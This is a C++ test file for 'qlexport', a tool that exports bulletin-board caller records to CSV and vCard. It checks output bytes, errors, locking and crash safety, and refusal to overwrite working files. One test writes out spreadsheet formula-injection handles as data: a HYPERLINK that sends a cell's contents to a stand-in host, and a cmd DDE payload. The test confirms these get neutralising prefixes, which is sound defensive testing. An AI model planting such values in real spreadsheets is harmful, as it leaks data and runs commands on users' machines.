// qlexport run as a sysop runs it: the bytes it writes against fixed files,
// read back by strict readers, its errors, and --mark beside a night that
// changes the batch file or a kill that ends it.
#include <gtest/gtest.h>
#include <signal.h>
#include <sys/wait.h>
#include <unistd.h>

#include <algorithm>
#include <cctype>
#include <chrono>
#include <cstdlib>
#include <filesystem>
#include <map>
#include <memory>
#include <sstream>
#include <string>
#include <vector>

#include "common/files/work_lock.h"
#include "common/formats/records.h"
#include "common/formats/settings.h"
#include "tests/support/account.h"
#include "tests/support/run_command.h"
#include "tests/support/run_context.h"
#include "tests/support/temp_dir.h"
#include "tests/support/wait_until.h"
#include "tools/qlexport/batch_export.h"

namespace quillet::testing {
namespace {

namespace fs = std::filesystem;

const fs::path kGolden = fs::path(QUILLET_TEST_SOURCE_DIR) / "qlexport/golden";

std::string Golden(const std::string& name) { return ReadFileBytes(kGolden / name); }

inline std::string Repeat(std::string_view text, int times) {
  std::string out;
  for (int i = 0; i < times; ++i) out += text;
  return out;
}

std::string Qlexport(const std::string& args) { return ProgramPath("qlexport") + " " + args; }

// The fixture's last 100 bytes are not a whole record: every export of it says so.
std::string PartRecordWarning(const std::string& spelt) {
  return "qlexport: " + spelt +
         " ends in a part of a record (100 bytes after record 6), left out\n";
}

bool HaveCommand(const std::string& name) {
  return std::system(("command -v " + name + " >/dev/null 2>&1").c_str()) == 0;
}

// The fixture batch: a comma and quotes in a name, CP437 letters, a record
// of blank fields, one marked "D", control bytes, glyphs that need folding,
// and a trailing part of a record.
class QlexportTest : public InTempDir {
 protected:
  QlexportTest() { WriteFileBytes("QLPRINT.DAT", Golden("QLPRINT.DAT")); }
  std::string Marks() {
    std::string marks;
    const std::string bytes = ReadFileBytes("QLPRINT.DAT");
    for (std::size_t at = 201; at + 6 <= bytes.size(); at += BatchRecord::kSize) marks += bytes[at];
    return marks;
  }
};

TEST_F(QlexportTest, WritesTheFixedCsvAndVcardsAndChangesNothing) {
  const struct {
    std::string args, golden, spelt;
  } cases[] = {
      {"qlprint.dat", "qlprint.csv", "qlprint.dat"},
      {"--csv QLPRINT.DAT", "qlprint.csv", "QLPRINT.DAT"},
      {"--all QLPRINT.DAT", "qlprint-all.csv", "QLPRINT.DAT"},
      {"--spreadsheet QLPRINT.DAT", "qlprint-spreadsheet.csv", "QLPRINT.DAT"},
      {"--vcard Qlprint.Dat", "qlprint.vcf", "Qlprint.Dat"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.args);
    const CommandOutcome o = RunCaptured(Qlexport(c.args));
    EXPECT_EQ(o.status, 0);
    EXPECT_EQ(o.err, PartRecordWarning(c.spelt));
    EXPECT_EQ(o.out, Golden(c.golden));
  }
  EXPECT_EQ(ReadFileBytes("QLPRINT.DAT"), Golden("QLPRINT.DAT"));
  // Only the lock file joins the batch file in the working directory.
  std::vector<std::string> names;
  for (const auto& e : fs::directory_iterator(".")) names.push_back(e.path().filename());
  std::sort(names.begin(), names.end());
  EXPECT_EQ(names, (std::vector<std::string>{"QLPRINT.DAT", "quillet.lck"}));
}

TEST_F(QlexportTest, TheCsvReadsBackWithPythonsStrictReader) {
  if (!HaveCommand("python3")) GTEST_SKIP() << "python3 is not installed";
  ASSERT_EQ(RunCaptured(Qlexport("--all -o all.csv QLPRINT.DAT")).status, 0);
  WriteFileBytes("read.py", R"(import csv
with open("all.csv", newline="", encoding="utf-8") as f:
    rows = list(csv.reader(f, strict=True))
assert all(len(r) == 12 for r in rows), rows
for r in rows[1:]:
    print("|".join([r[0], r[1], r[2], r[5], r[6], r[10], r[11]]))
)");
  const CommandOutcome o = RunCaptured("python3 read.py");
  EXPECT_EQ(o.err, "");
  EXPECT_EQ(o.out,
            "Smith, \"Bud\" John|Bud|10|12 Elm St|Dayton|P|7\n"
            "José Müller|Señor|255|Bahnhofstraße 3|Zürich|P|12\n"
            "|Ghost|-1|||P|1234\n"
            "Dee Printed|Dee|20|1 Main St|Dayton|D|9\n"
            "Eve [2J Hacker|eve|5|9 Tab Lane;Apt 2|Kettering|P|31\n" +
                Repeat("░", 33) + " Block|" + Repeat("▒", 40) + "|7|" + Repeat("═", 40) +
                "|Ω||2\n");
}

// RFC 6350's content lines: CR LF ended, at most 75 octets, a continuation
// starting with one blank, every unfolded line NAME[;PARAM]:VALUE.
TEST_F(QlexportTest, TheVcardsAreWellFormedContentLines) {
  const std::string cards = Golden("qlprint.vcf");
  std::vector<std::string> unfolded;
  std::size_t at = 0;
  while (at < cards.size()) {
    const std::size_t end = cards.find("\r\n", at);
    ASSERT_NE(end, std::string::npos) << "a line without CR LF";
    const std::string line = cards.substr(at, end - at);
    EXPECT_LE(line.size(), 75u) << line;
    EXPECT_EQ(line.find_first_of("\r\n"), std::string::npos);
    if (line.starts_with(" ")) {
      ASSERT_FALSE(unfolded.empty());
      unfolded.back() += line.substr(1);
    } else {
      unfolded.push_back(line);
    }
    at = end + 2;
  }
  int open = 0, cardsSeen = 0;
  for (const std::string& line : unfolded) {
    const std::size_t colon = line.find(':');
    ASSERT_NE(colon, std::string::npos) << line;
    const std::string name = line.substr(0, line.find_first_of(";:"));
    EXPECT_TRUE(std::all_of(name.begin(), name.end(), [](char c) {
      return std::isupper(static_cast<unsigned char>(c));
    })) << line;
    if (line == "BEGIN:VCARD") ++open, ++cardsSeen;
    if (line == "END:VCARD") --open;
    EXPECT_TRUE(open == 0 || open == 1) << line;
  }
  EXPECT_EQ(open, 0);
  EXPECT_EQ(cardsSeen, 5);  // the record marked "D" is left out
  EXPECT_NE(std::find(unfolded.begin(), unfolded.end(), "NICKNAME:" + Repeat("▒", 40)),
            unfolded.end());
}

TEST_F(QlexportTest, UsageAndFileErrors) {
  const std::string here = fs::current_path().string();
  const struct {
    std::string args;
    int status;
    std::string err;  // its first line
  } cases[] = {
      {"", 64, "qlexport: missing argument"},
      {"A.DAT B.DAT", 64, "qlexport: too many arguments"},
      {"--csv --vcard QLPRINT.DAT", 64, "qlexport: --csv and --vcard go one at a time"},
      {"--spreadsheet --vcard QLPRINT.DAT", 64, "qlexport: --spreadsheet is for CSV, not --vcard"},
      {"--mark QLPRINT.DAT", 64, "qlexport: --mark needs -o FILE"},
      {"-o", 64, "qlexport: -o needs the name of the file to write"},
      {"--pdf QLPRINT.DAT", 64, "qlexport: unknown option '--pdf'"},
      {"NEWUSER.DAT", 1, "qlexport: File not found: NEWUSER.DAT (" + here + "/NEWUSER.DAT)"},
      {"-o nodir/out.csv QLPRINT.DAT", 1,
       "qlexport: Path not found: nodir/out.csv (" + here + "/nodir/out.csv)"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.args);
    const CommandOutcome o = RunCaptured(Qlexport(c.args));
    EXPECT_EQ(o.status, c.status);
    EXPECT_EQ(o.err.substr(0, o.err.find('\n')), c.err);
    EXPECT_EQ(o.out, "");
  }
  EXPECT_FALSE(fs::exists("NEWUSER.DAT"));
  EXPECT_EQ(ReadFileBytes("QLPRINT.DAT"), Golden("QLPRINT.DAT"));
  const CommandOutcome help = RunCaptured(Qlexport("--help"));
  EXPECT_EQ(help.status, 0);
  EXPECT_TRUE(help.out.starts_with("usage: qlexport [--csv] [--spreadsheet]")) << help.out;
}

TEST_F(QlexportTest, MarkSetsDOnTheExportedRecordsOnceTheFileIsWritten) {
  TempDir elsewhere;  // now the current directory: the output's place
  const fs::path out = elsewhere.path() / "queue.csv";
  fs::current_path(dir_.path());
  const CommandOutcome o = RunCaptured(Qlexport("--mark -o " + out.string() + " QLPRINT.DAT"));
  EXPECT_EQ(o.status, 0);
  EXPECT_EQ(o.err, PartRecordWarning("QLPRINT.DAT"));
  EXPECT_EQ(ReadFileBytes(out), Golden("qlprint.csv"));
  EXPECT_EQ(Marks(), "DDDDDD");
  // Only the output file is there: its scratch file went by rename.
  EXPECT_EQ(std::distance(fs::directory_iterator(elsewhere.path()), {}), 1);
}

// A night that packs and edits the file between the export's read and its
// marks: each record is marked where it now stands, a changed one not at all.
// strace with the program after it, through the shell, logging to `log`;
// LeakSanitizer cannot run under ptrace, the sanitizer build's other checks
// stay on.
std::string Strace(const std::string& log) {
  return "ASAN_OPTIONS=\"${ASAN_OPTIONS:+$ASAN_OPTIONS:}detect_leaks=0\" strace -f -o " + log + " ";
}
const std::string kStrace = Strace("/dev/null");

// The pid of the traced process that strace's log says is stopped by
// SIGSTOP, or 0.
pid_t StoppedInLog(const std::string& log) {
  std::istringstream lines(ReadFileBytes(log));
  for (std::string line; std::getline(lines, line);)
    if (line.find("--- stopped by SIGSTOP ---") != std::string::npos)
      return static_cast<pid_t>(std::stol(line));
  return 0;
}

TEST_F(QlexportTest, MarkFindsMovedRecordsAndLeavesChangedOnes) {
  if (!HaveCommand("strace")) GTEST_SKIP() << "strace is not installed";
  const std::string before = ReadFileBytes("QLPRINT.DAT");
  auto record = [&](int n) {
    return before.substr((n - 1) * BatchRecord::kSize, BatchRecord::kSize);
  };
  // The export stops once its output is renamed into place, before its
  // marks; the night comes in between. The output is outside the working
  // directory, so its save holds no lock the night would wait for.
  TempDir elsewhere;
  fs::current_path(dir_.path());
  const fs::path queue = elsewhere.path() / "queue.csv";
  const fs::path log = dir_.path() / "strace.log";
  const std::string command =
      Strace(log.string()) + "-e trace=renameat -e inject=renameat:signal=SIGSTOP:when=1 " +
      Qlexport("--mark -o " + queue.string() + " QLPRINT.DAT") + " 2>export.err";
  const pid_t pid = ::fork();
  if (pid == 0) {
    ::execl("/bin/sh", "sh", "-c", command.c_str(), static_cast<char*>(nullptr));
    ::_exit(127);
  }
  pid_t stopped = 0;
  ASSERT_TRUE(
      WaitUntil([&] { return (stopped = StoppedInLog(log)) != 0; }, std::chrono::seconds(20)))
      << ReadFileBytes(log);
  ASSERT_TRUE(fs::exists(queue));
  {
    ChangingLock lock(testing::ContextHere());
    // Record 1 packed away; record 2 edited (its handle); the rest move up.
    std::string edited = record(2);
    edited.replace(40 + 5, 1, "X");  // "SeñXr"
    WriteFileBytes("QLPRINT.DAT", edited + record(3) + record(4) + record(5) + record(6));
  }
  ::kill(stopped, SIGCONT);
  int status = 0;
  ::waitpid(pid, &status, 0);
  EXPECT_TRUE(WIFEXITED(status) && WEXITSTATUS(status) == 0);
  EXPECT_EQ(ReadFileBytes("export.err"),
            PartRecordWarning("QLPRINT.DAT") +
                "qlexport: 2 exported record(s) not marked, no longer found in QLPRINT.DAT\n");
  EXPECT_EQ(Marks(), "PDDDD");
  EXPECT_EQ(ReadFileBytes(queue), Golden("qlprint.csv"));
}

// Killed before its output is whole, or at its marks' lock, an export leaves
// every mark as it was and no output under the name.
TEST_F(QlexportTest, AKilledExportLeavesEveryMark) {
  // The lock's first take reads the batch file, its second saves the output
  // beside it, its third marks.
  const std::string kMarksLock = "3";
  if (!HaveCommand("strace")) GTEST_SKIP() << "strace is not installed";
  const struct {
    std::string call, when;
  } points[] = {{"fsync", "1"}, {"renameat", "1"}, {"flock", kMarksLock}};
  for (const auto& p : points) {
    SCOPED_TRACE(p.call + " " + p.when);
    const CommandOutcome o = RunCaptured(kStrace + "-e trace=" + p.call + " -e inject=" + p.call +
                                         ":signal=SIGKILL:when=" + p.when + " " +
                                         Qlexport("--mark -o queue.csv QLPRINT.DAT"));
    EXPECT_NE(o.status, 0);
    EXPECT_EQ(ReadFileBytes("QLPRINT.DAT"), Golden("QLPRINT.DAT"));
    EXPECT_EQ(fs::exists("queue.csv"), p.call == "flock");
    fs::remove("queue.csv");
  }
}

// The files under `dir`, each with its bytes.
std::map<std::string, std::string> Tree(const fs::path& dir) {
  std::map<std::string, std::string> files;
  for (const auto& e : fs::recursive_directory_iterator(dir))
    if (e.is_regular_file()) files[fs::relative(e.path(), dir)] = ReadFileBytes(e.path());
  return files;
}

// A working directory as the night and the manager keep it, with the BBS's
// directories beside it, drive C: standing for bbs/: qlexport reads only a
// batch file, and -o writes over none of what the programs read and into
// none of the directories the settings name.
TEST_F(QlexportTest, RefusesToReadOrWriteWhatTheProgramsLiveOn) {
  const std::string batch = Golden("QLPRINT.DAT").substr(0, 2 * BatchRecord::kSize);
  WriteFileBytes("QLPRINT.DAT", batch);
  for (const char* d : {"bbs/VBBS/DATA", "bbs/VBBS/DB", "bbs/VBBS/BULLS", "away"})
    fs::create_directories(d);
  WriteFileBytes("bbs/VBBS/DATA/USERFILE.DAT", "users");
  ManagerSettings m;
  m.DataDirectory = "C:\\VBBS\\DATA";
  m.DbDirectory = "C:\\VBBS\\DB";
  m.TextDirectory = "C:\\VBBS\\TEXT";  // not there: names nothing
  WriteFileBytes("QLSET.CFG", EncodeManagerSettings(m));
  BulletinSettings night;
  night.BulletinPath = "C:\\VBBS\\BULLS";
  WriteFileBytes("NIGHTLY.CFG", EncodeBulletinSettings(night));
  WriteFileBytes("control.dat", std::string(16, '\0'));
  WriteFileBytes("qletdata.dat", "copy");
  WriteFileBytes("QLTEXT.DAT", "Dear");
  WriteFileBytes("notes.txt", "notes");
  WriteFileBytes("old.csv", "old");
  WriteFileBytes("Old.Vcf", "old");
  fs::create_hard_link("control.dat", "link.csv");
  const std::map<std::string, std::string> before = Tree(".");
  const std::string here = fs::current_path().string();
  const std::string notBatch =
      " is not a batch file: qlexport reads only QLPRINT.DAT, QLPHONE.DAT, QLBULL-A.DAT, "
      "QLBULL-B.DAT and NEWUSER.DAT";
  const std::string working = ": it is a working file of " + here;
  const std::string exported = ": it is the batch file being exported";
  const struct {
    std::string args;  // run in the working directory, or in away/ after "away:"
    int status;
    std::string err;
  } cases[] = {
      {"'C:\\VBBS\\DATA\\USERFILE.DAT'", 1, "C:\\VBBS\\DATA\\USERFILE.DAT" + notBatch},
      {"qletdata.dat", 1, "qletdata.dat" + notBatch},
      {"qlset.cfg", 1, "qlset.cfg" + notBatch},
      {"QLPRINT.DAT.bak", 1, "QLPRINT.DAT.bak" + notBatch},
      {"-o qlprint.dat QLPRINT.DAT", 1, "will not write qlprint.dat" + exported},
      {"away:-o ../QLPRINT.DAT ../qlprint.dat", 1, "will not write ../QLPRINT.DAT" + exported},
      {"-o qlset.cfg QLPRINT.DAT", 1, "will not write qlset.cfg" + working},
      {"away:-o ../QLSET.CFG ../QLPRINT.DAT", 1, "will not write ../QLSET.CFG" + working},
      {"-o Nightly.Cfg QLPRINT.DAT", 1, "will not write Nightly.Cfg" + working},
      {"-o CONTROL.DAT QLPRINT.DAT", 1, "will not write CONTROL.DAT" + working},
      {"-o qletdata.dat QLPRINT.DAT", 1, "will not write qletdata.dat" + working},
      {"-o qltext.dat QLPRINT.DAT", 1, "will not write qltext.dat" + working},
      // Not there yet, each: made, it would be read as what it is named.
      {"-o newuser.dat QLPRINT.DAT", 1, "will not write newuser.dat" + working},
      {"-o QLCARD.DAT QLPRINT.DAT", 1, "will not write QLCARD.DAT" + working},
      {"-o QLFINGER.DAT QLPRINT.DAT", 1, "will not write QLFINGER.DAT" + working},
      {"-o quillet.lck QLPRINT.DAT", 1, "will not write quillet.lck" + working},
      // control.dat by another name.
      {"-o link.csv QLPRINT.DAT", 1, "will not write link.csv" + working},
      {"-o 'C:\\VBBS\\DATA\\users.csv' QLPRINT.DAT", 1,
       "will not write C:\\VBBS\\DATA\\users.csv: it is in C:\\VBBS\\DATA, the BBS data "
       "directory in QLSET.CFG"},
      {"-o bbs/vbbs/db/users.csv QLPRINT.DAT", 1,
       "will not write bbs/vbbs/db/users.csv: it is in C:\\VBBS\\DB, the BBS DB directory in "
       "QLSET.CFG"},
      {"-o 'C:\\VBBS\\BULLS\\new.vcf' --vcard QLPRINT.DAT", 1,
       "will not write C:\\VBBS\\BULLS\\new.vcf: it is in C:\\VBBS\\BULLS, the bulletin "
       "directory in NIGHTLY.CFG"},
      {"-o notes.txt QLPRINT.DAT", 1,
       "will not write notes.txt: it exists and its name does not end in .csv or .vcf"},
      // What it still writes: a file of its own kind.
      {"-o OLD.CSV QLPRINT.DAT", 0, ""},
      {"--vcard -o old.vcf QLPRINT.DAT", 0, ""},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.args);
    const bool away = c.args.starts_with("away:");
    const std::string run =
        "QUILLET_DRIVE_C=" + here + "/bbs " + Qlexport(away ? c.args.substr(5) : c.args);
    const CommandOutcome o = RunCaptured(away ? "(cd away && " + run + ")" : run);
    EXPECT_EQ(o.status, c.status);
    EXPECT_EQ(o.err, c.err.empty() ? "" : "qlexport: " + c.err + "\n");
    EXPECT_EQ(o.out, "");
  }
  std::map<std::string, std::string> after = Tree(".");
  // The fixture's first two records, as the golden files hold them.
  auto upTo = [](const std::string& text, const std::string& end, int times) {
    std::size_t at = 0;
    for (int i = 0; i < times; ++i) at = text.find(end, at) + end.size();
    return text.substr(0, at);
  };
  EXPECT_EQ(after["old.csv"], upTo(Golden("qlprint.csv"), "\r\n", 3));
  EXPECT_EQ(after["Old.Vcf"], upTo(Golden("qlprint.vcf"), "END:VCARD\r\n", 2));
  after.erase("quillet.lck");
  for (auto& [name, bytes] : after)
    if (name == "old.csv" || name == "Old.Vcf") bytes = "old";
  EXPECT_EQ(after, before);
}

// The lock guarding a batch file is its own directory's, wherever qlexport
// runs: while a night holds it there, an export from the home directory
// waits for it or gives up, marking nothing, and makes no quillet.lck where
// it runs.
TEST_F(QlexportTest, WaitsForTheLockOfTheBatchFilesDirectory) {
  TempDir home;
  fs::current_path(dir_.path());
  const std::string marks = Marks();
  auto night = std::make_unique<ChangingLock>(ContextHere());
  const std::string run = "(cd " + home.path().string() + " && QUILLET_LOCK_WAIT=";
  const std::string args = Qlexport("--mark -o m.csv " + (dir_.path() / "QLPRINT.DAT").string());

  const CommandOutcome o = RunCaptured(run + "0 " + args + ")");
  EXPECT_EQ(o.status, 1);
  EXPECT_TRUE(o.err.starts_with("qlexport: waiting for quillet.lck")) << o.err;
  EXPECT_TRUE(o.err.ends_with("gave up after 0 seconds, nothing changed\n")) << o.err;
  EXPECT_EQ(Marks(), marks);
  EXPECT_TRUE(fs::is_empty(home.path()));

  const std::string command = run + "60 " + args + ") 2>export.err";
  const pid_t pid = ::fork();
  if (pid == 0) {
    ::execl("/bin/sh", "sh", "-c", command.c_str(), static_cast<char*>(nullptr));
    ::_exit(127);
  }
  ASSERT_TRUE(WaitUntil([] { return ReadFileBytes("export.err").starts_with("qlexport: waiting"); },
                        std::chrono::seconds(20)));
  EXPECT_EQ(Marks(), marks);
  night.reset();
  int status = 0;
  ::waitpid(pid, &status, 0);
  EXPECT_TRUE(WIFEXITED(status) && WEXITSTATUS(status) == 0);
  EXPECT_EQ(Marks(), "DDDDDD");
  std::vector<std::string> names;
  for (const auto& e : fs::directory_iterator(home.path())) names.push_back(e.path().filename());
  EXPECT_EQ(names, std::vector<std::string>{"m.csv"});
}

// Root in its own directory reads no batch file from a directory another
// account can write, and leaves no lock file of its own there, which would
// shut that account's programs out.
TEST_F(QlexportTest, RootRefusesABatchFileInAnotherAccountsDirectory) {
  if (::geteuid() != 0) GTEST_SKIP() << "needs root, to give the batch's directory to an account";
  Account sysop;
  if (!sysop.made()) GTEST_SKIP() << "useradd could not make a second account";
  TempDir home;  // root's own, 0700
  fs::current_path(dir_.path());
  sysop.Own(dir_.path());
  const CommandOutcome o =
      RunCaptured("(cd " + home.path().string() + " && " +
                  Qlexport("-o out.csv " + dir_.path().string() + "/QLPRINT.DAT") + ")");
  EXPECT_EQ(o.status, 1);
  // The message names the first directory on the way that others can write.
  EXPECT_TRUE(o.err.starts_with("qlexport: refused to run as root: ")) << o.err;
  EXPECT_NE(o.err.find(" can be written by a user or group other than root"), std::string::npos)
      << o.err;
  EXPECT_FALSE(fs::exists("quillet.lck"));
  EXPECT_TRUE(fs::is_empty(home.path()));
}

BatchRecord Caller(std::string_view name, std::string_view handle, std::string_view number) {
  BatchRecord r;
  r.Name.Assign(name);
  r.Handle.Assign(handle);
  r.UserNumber.Assign(number);
  r.Mark.Assign("P");
  return r;
}

// Callers choose their names and handles: for a spreadsheet a value that
// would start a formula starts with "'"; as stored otherwise, for a label
// program or a mail merge.
TEST(CsvForASpreadsheet, PrefixesWhatWouldStartAFormula) {
  const struct {
    std::string handle, stored, spreadsheet;
  } cases[] = {
      {"=HYPERLINK(\"http://x.test/?\"&A1,\"ok\")",
       "\"=HYPERLINK(\"\"http://x.test/?\"\"&A1,\"\"ok\"\")\"",
       "\"'=HYPERLINK(\"\"http://x.test/?\"\"&A1,\"\"ok\"\")\""},
      {"+cmd|' /C calc'!A0", "+cmd|' /C calc'!A0", "'+cmd|' /C calc'!A0"},
      {"@SUM(1+1)*cmd|x", "@SUM(1+1)*cmd|x", "'@SUM(1+1)*cmd|x"},
      {"-=Dark=-", "-=Dark=-", "'-=Dark=-"},
      {"=1,2", "\"=1,2\"", "\"'=1,2\""},
      // A tab is blanked and the blank trimmed: nothing is left to start a formula.
      {"\t=1", "=1", "'=1"},
      {"Bud=1", "Bud=1", "Bud=1"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.handle);
    const std::vector<BatchRecord> records{Caller("Ann Lee", c.handle, "7")};
    auto row = [](const std::string& csv) { return csv.substr(csv.find("\r\n") + 2); };
    EXPECT_EQ(row(BatchCsv(records)), "Ann Lee," + c.stored + ",0,,,,,,,,P,7\r\n");
    EXPECT_EQ(row(BatchCsv(records, CsvCells::kForSpreadsheet)),
              "Ann Lee," + c.spreadsheet + ",0,,,,,,,,P,7\r\n");
  }
}

// Text values escape "\\" and "," but not ";", which only N and ADR escape,
// the handle is the NICKNAME, FN is never empty, and the UID stays with the
// user number and the handle (their letters in any case) whatever else
// changes. The UIDs are RFC 9562's name-based UUIDs, as Python's
// uuid.uuid5 gives them in the contacts' namespace.
TEST(Vcards, EscapeTextAndNameEveryContact) {
  BatchRecord brien = Caller("O'Brien; Smith, Jr.", "a\\b;c,d", "42");
  brien.Address.Assign("1 Main;Apt\\2");
  BatchRecord renamed = Caller("Pat Brien", "A\\B;C,d", "42");
  const std::string brienUid = "UID:urn:uuid:b2d14ec3-1fd8-5cfa-8d4f-7d70263d2066\r\n";
  const struct {
    BatchRecord record;
    std::string card;
  } cases[] = {
      {brien,
       "BEGIN:VCARD\r\nVERSION:4.0\r\n"
       "FN:O'Brien; Smith\\, Jr.\r\n"
       "N:Jr.;O'Brien\\; Smith\\,;;;\r\n"
       "NICKNAME:a\\\\b;c\\,d\r\n"
       "ADR:;;1 Main\\;Apt\\\\2;;;;\r\n"
       "NOTE:Security level 0\r\n" +
           brienUid + "END:VCARD\r\n"},
      {renamed,
       "BEGIN:VCARD\r\nVERSION:4.0\r\nFN:Pat Brien\r\nN:Brien;Pat;;;\r\n"
       "NICKNAME:A\\\\B;C\\,d\r\nNOTE:Security level 0\r\n" +
           brienUid + "END:VCARD\r\n"},
      {Caller("", "", "99"),
       "BEGIN:VCARD\r\nVERSION:4.0\r\nFN:User 99\r\nN:;;;;\r\nNOTE:Security level 0\r\n"
       "UID:urn:uuid:3e1b136f-ffea-5962-98f5-f66561665439\r\nEND:VCARD\r\n"},
      {Caller("", "", ""),
       "BEGIN:VCARD\r\nVERSION:4.0\r\nFN:Unnamed user\r\nN:;;;;\r\n"
       "NOTE:Security level 0\r\n"
       "UID:urn:uuid:a1786033-5e7b-530b-94b6-440b15c762b3\r\nEND:VCARD\r\n"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.card);
    EXPECT_EQ(BatchVcards({c.record}), c.card);
  }
}

// A real vCard parser reads every card qlexport writes back to the values
// of the records.
TEST_F(QlexportTest, TheVcardsReadBackWithAParser) {
  const char* kPython = "/usr/bin/python3";
  if (std::system((std::string(kPython) + " -c 'import vobject' 2>/dev/null").c_str()) != 0)
    GTEST_SKIP() << "python3-vobject is not installed";
  BatchRecord brien = Caller("O'Brien; Smith, Jr.", "a\\b;c,d", "42");
  brien.Address.Assign("1 Main;Apt\\2");
  brien.City.Assign("Cork, West");
  const CommandOutcome exported = RunCaptured(Qlexport("--vcard QLPRINT.DAT"));
  ASSERT_EQ(exported.status, 0);
  WriteFileBytes("cards.vcf", exported.out + BatchVcards({brien, Caller("", "", "99")}));
  WriteFileBytes("read.py", R"(import vobject
with open("cards.vcf", newline="", encoding="utf-8") as f:
    for card in vobject.readComponents(f.read(), validate=True):
        n, nick = card.n.value, getattr(card, "nickname", None)
        adr = card.adr.value if hasattr(card, "adr") else None
        print("|".join([card.fn.value, n.family, n.given, nick.value if nick else "",
                        adr.street + "/" + adr.city if adr else "", card.uid.value[:9]]))
)");
  const CommandOutcome o = RunCaptured(std::string(kPython) + " read.py");
  EXPECT_EQ(o.err, "");
  EXPECT_EQ(o.out,
            "Smith, \"Bud\" John|John|Smith, \"Bud\"|Bud|12 Elm St/Dayton|urn:uuid:\n"
            "José Müller|Müller|José|Señor|Bahnhofstraße 3/Zürich|urn:uuid:\n"
            "Ghost|||Ghost||urn:uuid:\n"
            "Eve [2J Hacker|Hacker|Eve [2J|eve|9 Tab Lane;Apt 2/Kettering|urn:uuid:\n" +
                Repeat("░", 33) + " Block|Block|" + Repeat("░", 33) + "|" + Repeat("▒", 40) + "|" +
                Repeat("═", 40) +
                "/Ω|urn:uuid:\n"
                "O'Brien; Smith, Jr.|Jr.|O'Brien; Smith,|a\\b;c,d|1 Main;Apt\\2/Cork, West|"
                "urn:uuid:\n"
                "User 99|||||urn:uuid:\n");
}

}  // namespace
}  // namespace quillet::testing
